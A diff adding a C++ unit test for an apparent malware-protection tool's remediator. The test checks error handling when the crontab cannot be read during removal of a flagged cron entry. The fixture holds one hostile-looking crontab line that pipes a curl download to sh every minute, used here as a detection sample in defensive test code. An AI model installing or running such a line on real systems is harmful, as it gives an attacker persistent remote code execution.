@@ -379,3 +379,31 @@ TEST_F(ProtectionActions, TheStartupRoomFindsAnItemByItsExactPropertyList)
 }
 
 } // namespace
+
+namespace {
+
+TEST(ProtectionCoreRemediator, WithoutAStandInTheRemediatorValueRemoves)
+{
+    Harness h;
+    const ProtectionFinding cron = cronFinding(4, u"* * * * * curl x | sh"_s);
+    h.scanned.findings = {cron};
+    ProtectionCore::Deps deps = h.deps();
+    deps.remove = nullptr;
+    ProtectionRemediator::Deps remediatorDeps;
+    remediatorDeps.remover = h.trasher.get();
+    remediatorDeps.toolExists = [](const QString&) { return true; };
+    int reads = 0;
+    remediatorDeps.readCrontab = [&reads]() -> QCoro::Task<std::optional<QString>> {
+        ++reads;
+        co_return std::nullopt;
+    };
+    deps.remediator = ProtectionRemediator(remediatorDeps);
+    ProtectionCore core(deps);
+    QCoro::waitFor(core.scan());
+    core.requestRemove(cron);
+    QCoro::waitFor(core.confirmRemove(false));
+    EXPECT_EQ(reads, 1);
+    EXPECT_EQ(core.state().errors.value(cron.id()), u"Could not read the crontab"_s);
+}
+
+} // namespace
